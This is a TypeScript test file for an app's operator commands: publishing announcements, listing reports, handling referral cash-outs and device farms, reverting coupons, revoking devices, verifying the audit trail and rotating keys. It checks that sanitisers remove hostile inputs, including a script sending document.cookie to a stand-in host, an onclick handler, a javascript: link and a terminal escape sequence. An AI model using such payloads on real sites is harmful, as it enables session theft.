import { execFile, spawnSync } from 'node:child_process';
import { writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { promisify } from 'node:util';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { TestServer } from '../testing';
import { startTestServer } from '../testing';
import Database from 'better-sqlite3';
import { DATABASE_FILE } from '../dataDir';
import { DeviceIdentity } from '../identity/DeviceIdentity';
import { KEY_FILE, openKeyFile } from '../keys/keyFile';
import { announce } from './announce';
import { networkTag } from '../identity/networkTag';
import { CommandError } from './CommandError';
import { reportLines } from './reports';

let server: TestServer;
beforeAll(async () => {
  server = await startTestServer({ seedPlaces: 50 });
});
afterAll(() => server.close());

const latest = () => server.request<{ _id: string; content: string }>('/api/latest-announcement');

describe('latest-announcement', () => {
  it('answers nothing while none is published, then the newest one', async () => {
    const none = await server.app.inject('/api/latest-announcement');
    expect([none.statusCode, none.body]).toEqual([204, '']);

    const first = announce(server.app.stores, '<p>Pertama</p>');
    const second = announce(server.app.stores, '<p>Kedua</p>');
    // Published within one second, the later one still sorts after the earlier.
    expect(second._id > first._id).toBe(true);
    expect(await latest()).toEqual({
      status: 200,
      body: { _id: second._id, content: '<p>Kedua</p>' },
    });
  });
});

/** Runs an operator command as `npm run` does, on the test server's data folder. */
function command(...args: string[]) {
  const cli = join(import.meta.dirname, 'cli.ts');
  // The path to tsx is relative, so the tests must run from the folder that holds node_modules.
  // spawnSync also blocks this process, and with it the test server, until the command ends; a
  // command that needed an answer from the server would hang.
  const run = spawnSync(join('node_modules', '.bin', 'tsx'), [cli, ...args], {
    env: { ...process.env, SELERIKA_DATA_DIR: server.dataDir },
    encoding: 'utf8',
  });
  return { status: run.status, out: run.stdout, err: run.stderr };
}

describe('npm run announce', () => {
  it('publishes a markup file holding a script without the script, and says what it removed', async () => {
    const file = join(server.dataDir, 'raya.html');
    writeFileSync(
      file,
      '<h2>Salam Aidilfitri</h2><script>fetch("https://x.test/?" + document.cookie)</script>' +
        '<p onclick="steal()">Jom <a href="javascript:alert(1)">klik</a></p>',
    );
    const published = command('announce', file);
    expect(published).toMatchObject({ status: 0, out: expect.stringMatching(/^Published/) });
    const { body } = await latest();
    expect(published.out).toContain(body._id);
    expect(body.content).toBe('<h2>Salam Aidilfitri</h2><p>Jom klik</p>');
    expect(published.out.split('\n').slice(1, 5)).toEqual([
      'Removed:',
      '  <script> with what it held',
      '  the onclick of <p>',
      '  the link to "javascript:alert(1)" (its text stays)',
    ]);

    const empty = join(server.dataDir, 'empty.html');
    writeFileSync(empty, '<script>alert(1)</script>');
    expect(command('announce', empty)).toMatchObject({
      status: 1,
      err: expect.stringMatching(/Nothing is left.*Removed: <script> with what it held/),
    });
    expect(command('announce')).toMatchObject({ status: 2, err: /Usage/ });
    expect((await latest()).body).toEqual(body);
  }, 30_000);
});

describe('announce', () => {
  // The first two pass the size check and fail on having nothing to show; the third is 70,007
  // bytes with its tags, over the limit of 65,536, and is refused before it is sanitised.
  it.each([
    ['empty', ''],
    ['nothing left once safe', '<script>alert(1)</script><p> </p>'],
    ['too large', `<p>${'x'.repeat(70_000)}</p>`],
  ])('refuses markup that is %s and publishes nothing', async (_case, markup) => {
    // Compared with whatever earlier tests published, so this test does not depend on their
    // content.
    const before = (await latest()).body;
    expect(() => announce(server.app.stores, markup)).toThrow(CommandError);
    expect((await latest()).body).toEqual(before);
  });
});

describe('reports', () => {
  it('lists reports newest first with the place name and the suggested position', async () => {
    // Older and newer refer to the order of the reports sent below, not to the age of the places.
    const [older, newer] = server.rows<{ id: string; name: string }>(
      `SELECT p.id, json_extract(r.record, '$.name') AS name
       FROM places p JOIN place_records r ON r.seq = p.seq LIMIT 2`,
    );
    const send = (body: object) =>
      server.request({ method: 'POST', url: '/v3/feedback/report', payload: body });
    // Awaited before the next one is sent, so the order of the two reports is certain.
    await send({
      deviceId: server.device('phone-1'),
      placeId: older.id,
      reportTypes: { halal: 1 },
      reportMsg: {},
    });
    await send({
      deviceId: server.device('phone-2'),
      placeId: newer.id,
      reportTypes: { address: 1, others: 1 },
      reportMsg: { comment: 'Dah pindah\u001b[2J', position: { lat: '3.1391', lng: '101.6869' } },
    });

    const lines = reportLines(server.app.stores);
    // The newer report takes three lines (heading, comment, position) and the older one only its
    // heading.
    expect(lines).toHaveLength(4);
    expect(lines[0]).toMatch(/^\d{4}-\d\d-\d\d \d\d:\d\d UTC {2}/);
    expect(lines[0]).toContain(`${JSON.stringify(newer.name)} ${newer.id}  address, others`);
    // The comment holds a terminal escape sequence that clears the screen; printed in JSON
    // quoting, it reaches the operator's terminal as harmless text.
    expect(lines[1]).toBe('  comment: "Dah pindah\\u001b[2J"');
    expect(lines[2]).toBe('  suggested position: "3.1391", "101.6869"');
    expect(lines[3]).toContain(`${JSON.stringify(older.name)} ${older.id}  halal`);
    expect(lines.join('\n')).not.toContain('phone-');
    // The limit counts reports, not lines: the one newest report still prints its three.
    expect(reportLines(server.app.stores, 1)).toHaveLength(3);
  });
});

describe('npm run claims and claim-paid', () => {
  it('list waiting cash-outs with the last four digits unless asked in full, until paid', () => {
    const { offers, db } = server.app.stores;
    const credit = db.prepare(
      `INSERT INTO referral_credits (referred_device, referrer_device, coupon_code, sen, created_at)
       VALUES (?, 'phone-cash', 'CODE000001', 25, 0)`,
    );
    for (let i = 0; i < 40; i++) credit.run(`phone-buyer-${i}`);
    const details = {
      bank: 'CIMB',
      accountName: 'AMINAH BINTI OSMAN',
      accountNumber: '7000 1234 5678',
      mobileNo: '+60 12-998 7766',
    };
    expect(offers.cashOuts.claim('phone-cash', 1000, details, Date.now())).toBe(true);

    const masked = command('claims');
    expect(masked.status).toBe(0);
    expect(masked.out).toMatch(/^#1 {2}.* UTC {2}RM10\.00 {2}CIMB {2}"AMINAH BINTI OSMAN"/);
    expect(masked.out).toContain('account …5678  phone …7766');
    expect(masked.out).not.toContain('1234');
    expect(masked.out).not.toContain('phone-cash');
    expect(command('claims', '--full').out).toContain(
      'account 7000 1234 5678  phone +60 12-998 7766',
    );

    expect(command('claim-paid', '1')).toMatchObject({ status: 0, out: 'Cash-out #1 is paid.\n' });
    expect(command('claims').out).toBe('No cash-outs are waiting.\n');
    expect(command('claim-paid', '1')).toMatchObject({ status: 1, err: /No cash-out #1/ });
    expect(offers.progress('phone-cash', Date.now())).toEqual({
      totalShared: 0,
      claimableSen: 0,
      pendingSen: 0,
      claimPending: false,
    });
    // Each cash-out and payment is on the audit trail, as is every command the operator ran.
    const trail = server.rows<{ action: string; detail: string }>(
      'SELECT action, detail FROM audit_log ORDER BY seq',
    );
    expect(trail.slice(trail.findIndex(({ action }) => action === 'claim'))).toEqual([
      { action: 'claim', detail: '{"amountSen":1000,"claimId":1,"deviceId":"phone-cash"}' },
      { action: 'command', detail: '{"args":[],"name":"claims","outcome":"done"}' },
      { action: 'command', detail: '{"args":["--full"],"name":"claims","outcome":"done"}' },
      { action: 'claim paid', detail: '{"claimId":1}' },
      { action: 'command', detail: '{"args":["1"],"name":"claim-paid","outcome":"done"}' },
      { action: 'command', detail: '{"args":[],"name":"claims","outcome":"done"}' },
      {
        action: 'command',
        detail:
          '{"args":["1"],"name":"claim-paid","outcome":"refused: No cash-out #1 is waiting."}',
      },
    ]);
    expect(server.rows('SELECT detail FROM audit_log').join()).not.toContain('5678');
    // Each command starts a process of its own.
  }, 30_000);
});

describe('npm run claim-refuse', () => {
  it('shows the signals of a farm, then pays nothing, voids the credits and frees the device', () => {
    const { offers, db } = server.app.stores;
    const farmNetwork = networkTag(server.app.keys.active('network').key, '198.51.100.7');
    const register = db.prepare(
      'INSERT INTO devices (key, created_at, network_tag) VALUES (?, ?, ?)',
    );
    const credit = db.prepare(
      `INSERT INTO referral_credits (referred_device, referrer_device, coupon_code, sen, created_at)
       VALUES (?, 'phone-farm', 'CODE000002', 25, 0)`,
    );
    // Forty identities from one address, half a minute apart.
    for (let i = 0; i < 40; i++) {
      register.run(`farmed-${i}`, 1_000_000 + i * 30_000, farmNetwork);
      credit.run(`farmed-${i}`);
    }
    const details = { bank: 'MBB', accountName: 'ALI', accountNumber: '1234', mobileNo: '0123' };
    expect(offers.cashOuts.claim('phone-farm', 1000, details, Date.now())).toBe(true);
    const [claim] = server.rows<{ id: number }>(
      "SELECT id FROM bank_claims WHERE device_id = 'phone-farm'",
    );

    expect(command('claims').out).toContain(
      '  40 referred, 40 on a shared network, up to 40 registered in one hour, ' +
        'shortest gap 30s, 0 credits withheld',
    );
    expect(command('claim-refuse', String(claim.id))).toMatchObject({
      status: 2,
      err: /^Give the reason after --reason\. Usage: /,
    });
    expect(command('claim-refuse', String(claim.id), '--reason', 'Ladang peranti')).toMatchObject({
      status: 0,
      out: `Cash-out #${claim.id} is refused; its credits are void.\n`,
    });
    expect(
      server.rows(
        'SELECT status, refusal_reason, refused_at > 0 AS dated FROM bank_claims WHERE id = ?',
        claim.id,
      ),
    ).toEqual([{ status: 'refused', refusal_reason: 'Ladang peranti', dated: 1 }]);
    expect(
      server.rows(
        "SELECT DISTINCT void_reason FROM referral_credits WHERE referrer_device = 'phone-farm'",
      ),
    ).toEqual([{ void_reason: 'Ladang peranti' }]);
    expect(command('claims').out).toBe('No cash-outs are waiting.\n');
    // Free to claim again, with money it has yet to earn.
    expect(offers.cashOuts.claim('phone-farm', 1000, details, Date.now())).toBe('belowMinimum');
    expect(command('claim-refuse', String(claim.id), '--reason', 'x')).toMatchObject({ status: 1 });
  }, 30_000);
});

describe('npm run redeem-revert', () => {
  it("gives the unit back to the promotion's stock and voids the credit the use earned, once", () => {
    const { coupons } = server.app.stores.offers;
    const [promotion] = server.rows<{ id: string; lat: number; lng: number; left: number }>(
      'SELECT id, lat, lng, quantity_left AS left FROM promotions WHERE quantity_left > 1 LIMIT 1',
    );
    const now = Date.now();
    const { code: shared } = coupons.forPromotion('phone-sharer', promotion.id, now)!;
    const { code } = coupons.throughShared('phone-fake', shared, now)!;
    coupons.share('phone-fake', code);
    coupons.activate('phone-fake', code, now);
    expect(coupons.redeem('phone-fake', code, now, promotion)).toBe(true);
    const unitsLeft = () =>
      server.rows<{ left: number }>(
        'SELECT quantity_left AS left FROM promotions WHERE id = ?',
        promotion.id,
      )[0].left;
    expect(unitsLeft()).toBe(promotion.left - 1);

    expect(command('redeem-revert', code, '--reason', 'Kedai palsu')).toMatchObject({
      status: 0,
      out:
        `The use of ${code} is reverted; promotion ${promotion.id} has its unit back.\n` +
        "Its referrer's credit of RM0.25 is void.\n",
    });
    expect(unitsLeft()).toBe(promotion.left);
    expect(server.rows('SELECT revert_reason FROM coupons WHERE code = ?', code)).toEqual([
      { revert_reason: 'Kedai palsu' },
    ]);
    expect(server.app.stores.offers.progress('phone-sharer', now + 8 * 86_400_000)).toMatchObject({
      claimableSen: 0,
      pendingSen: 0,
    });
    expect(command('redeem-revert', code, '--reason', 'x')).toMatchObject({
      status: 1,
      err: /reverted already/,
    });
    expect(command('redeem-revert', shared, '--reason', 'x')).toMatchObject({
      status: 1,
      err: /No used coupon/,
    });
    expect(unitsLeft()).toBe(promotion.left);
  }, 30_000);
});

/** An operator command on the test server's data folder, or on one without a database. */
async function commandOn(dataDir: 'database' | 'none', ...args: string[]) {
  const cli = join(import.meta.dirname, 'cli.ts');
  const folder = dataDir === 'database' ? server.dataDir : join(server.dataDir, 'none');
  const env = { ...process.env, SELERIKA_DATA_DIR: folder };
  try {
    const run = await promisify(execFile)(join('node_modules', '.bin', 'tsx'), [cli, ...args], {
      env,
      encoding: 'utf8',
    });
    return { status: 0, out: run.stdout, err: run.stderr };
  } catch (error) {
    const failed = error as { code: number; stdout: string; stderr: string };
    return { status: failed.code, out: failed.stdout, err: failed.stderr };
  }
}

describe('npm run device-revoke', () => {
  it('refuses the device in the running server from its next request, given either name', async () => {
    const bookmarks = (deviceId: string) =>
      server.app.inject(`/api/bookmark/${deviceId}`).then((answer) => answer.statusCode);
    const [byIdentifier, byKey] = [server.device(), server.device()];
    expect([await bookmarks(byIdentifier), await bookmarks(byKey)]).toEqual([200, 200]);
    const key = server.app.identity.keyOf(byKey)!;
    expect(command('device-revoke', byIdentifier, '--reason', 'abuse')).toMatchObject({
      status: 0,
      out: expect.stringMatching(/^Revoked/),
    });
    expect(command('device-revoke', key)).toMatchObject({ status: 0 });
    expect([await bookmarks(byIdentifier), await bookmarks(byKey)]).toEqual([401, 401]);
    expect(command('device-revoke', key).out).toMatch(/revoked already/);
    expect(
      server.rows(
        'SELECT reason FROM revoked_devices WHERE key = ?',
        server.app.identity.keyOf(byIdentifier),
      ),
    ).toEqual([{ reason: 'abuse' }]);
  }, 30_000);
});

const COMMANDS = [
  'announce',
  'reports',
  'claims',
  'claim-paid',
  'claim-refuse',
  'redeem-revert',
  'push',
  'device-revoke',
  'key-rotate',
];

describe('npm run claims without the bank key', () => {
  it('says in one line that the details do not open, and shows none', () => {
    const { offers, db } = server.app.stores;
    const credit = db.prepare(
      `INSERT INTO referral_credits (referred_device, referrer_device, coupon_code, sen, created_at)
       VALUES (?, 'phone-keyless', 'CODE000001', 25, 0)`,
    );
    for (let i = 0; i < 40; i++) credit.run(`phone-keyless-buyer-${i}`);
    const details = { bank: 'MBB', accountName: 'ALI', accountNumber: '123456789', mobileNo: '1' };
    expect(offers.cashOuts.claim('phone-keyless', 1000, details, Date.now())).toBe(true);
    const run = spawnSync(
      join('node_modules', '.bin', 'tsx'),
      [join(import.meta.dirname, 'cli.ts'), 'claims'],
      {
        env: {
          ...process.env,
          SELERIKA_DATA_DIR: server.dataDir,
          SELERIKA_KEY_FILE: join(server.dataDir, 'another-keys.json'),
        },
        encoding: 'utf8',
      },
    );
    expect(run.status).toBe(1);
    expect(run.stderr).toMatch(
      /^The bank details of claim #\d+ are under the key bank-1-[0-9a-f]{8}, which the key file lacks\.\n$/,
    );
    expect(run.stdout).toBe('');
  }, 30_000);
});

describe('npm run audit-verify', () => {
  it('exits 0 on a whole trail, and names the first row changed behind the triggers', () => {
    server.app.stores.audit.record('command', { name: 'announce', args: [], outcome: 'done' });
    server.app.stores.audit.record('command', { name: 'push', args: [], outcome: 'done' });
    expect(command('audit-verify')).toMatchObject({
      status: 0,
      out: expect.stringMatching(
        /^The audit trail is whole: \d+ rows, the last one's hash [0-9a-f]{64}\.\n$/,
      ),
    });

    const [{ seq }] = server.rows<{ seq: number }>(
      'SELECT seq FROM audit_log WHERE detail LIKE \'%"announce"%\'',
    );
    const raw = new Database(join(server.dataDir, DATABASE_FILE));
    raw.exec('DROP TRIGGER audit_log_no_update');
    raw.prepare("UPDATE audit_log SET detail = '{}' WHERE seq = ?").run(seq);
    raw.close();
    expect(command('audit-verify')).toMatchObject({
      status: 1,
      err: `Audit row #${seq} is not as it was written: it was changed, or a row before it was taken out. The rows before it are whole.\n`,
    });
  }, 30_000);
});

describe('npm run key-rotate', () => {
  it('adds a new active key of the purpose, and identifiers issued before stay valid', async () => {
    const before = server.device('before-rotation');
    expect(command('key-rotate', 'identity')).toMatchObject({
      status: 0,
      out: expect.stringMatching(
        /^Added identity-2-[0-9a-f]{8}, the active identity key; the older ones are still accepted\.\n$/,
      ),
    });
    const keys = openKeyFile(join(server.dataDir, KEY_FILE));
    expect(keys.accepted('identity').map(({ id }) => id.slice(0, 10))).toEqual([
      'identity-2',
      'identity-1',
    ]);
    const restarted = new DeviceIdentity({
      keys: keys.accepted('identity').map(({ key }) => key),
      difficulty: 0,
    });
    expect(restarted.keyOf(before)).toBe('test-device-before-rotation');
  }, 30_000);
});

describe.concurrent('help for the operator commands', () => {
  it.each(
    COMMANDS.flatMap((name) => [
      [name, '--help'],
      [name, '-h'],
    ]),
  )(
    '%s %s prints its usage and what it does, and needs no database',
    async (name, flag) => {
      const run = await commandOn('none', name, flag);
      expect(run).toMatchObject({ status: 0, err: '' });
      const [usage, blank, about] = run.out.split('\n');
      expect(usage).toMatch(new RegExp(`^Usage: npm run ${name}\\b`));
      expect([blank, about.length > 20]).toEqual(['', true]);
    },
    30_000,
  );

  it('--help alone lists every command', async () => {
    const run = await commandOn('none', '--help');
    expect(run.status).toBe(0);
    for (const name of COMMANDS) expect(run.out).toContain(`npm run ${name} `);
  }, 30_000);
});

describe.concurrent('a command typed wrongly', () => {
  it.each([
    [['announce'], /^Name the file of markup\. Usage: npm run announce -- /],
    [['reports', 'many'], /^How many is one whole number from 1\. Usage: npm run reports /],
    [['claims', '--all'], /^Unknown option --all\. Usage: npm run claims /],
    [['claim-paid', 'x'], /^The claim number is a whole number from 1\. Usage: /],
    [['claim-refuse', '--reason', 'x'], /^Name one claim number\. Usage: npm run claim-refuse /],
    [['redeem-revert', '../x', '--reason', 'x'], /^Name one coupon code\. Usage: /],
    [['push', '--state', 'Johor'], /^A state, a title and a body are needed\. Usage: /],
    [['push', '--everyone'], /^Unknown option '--everyone'.*\. Usage: npm run push -- /],
    [['audit-verify', '--all'], /^It takes no arguments\. Usage: npm run audit-verify/],
    [['key-rotate', 'audit'], /^Name one purpose: identity, feed, bank, network\. Usage: /],
    [['announcement'], /^Unknown command announcement; the commands are announce, /],
    [['device-revoke'], /^Name the device\. Usage: npm run device-revoke -- /],
    [['device-revoke', 'a.b'], /^That is neither a device identifier nor the key of one\. Usage: /],
    [['device-revoke', 'demo-123', '--why', 'x'], /^The only option is --reason, .*\. Usage: /],
  ])(
    '%j exits non-zero with one line saying why',
    async (args, message) => {
      const run = await commandOn('database', ...args);
      expect(run.status).toBe(2);
      expect(run.err).toMatch(message);
      expect(run.err.trimEnd().split('\n')).toHaveLength(1);
    },
    30_000,
  );
});
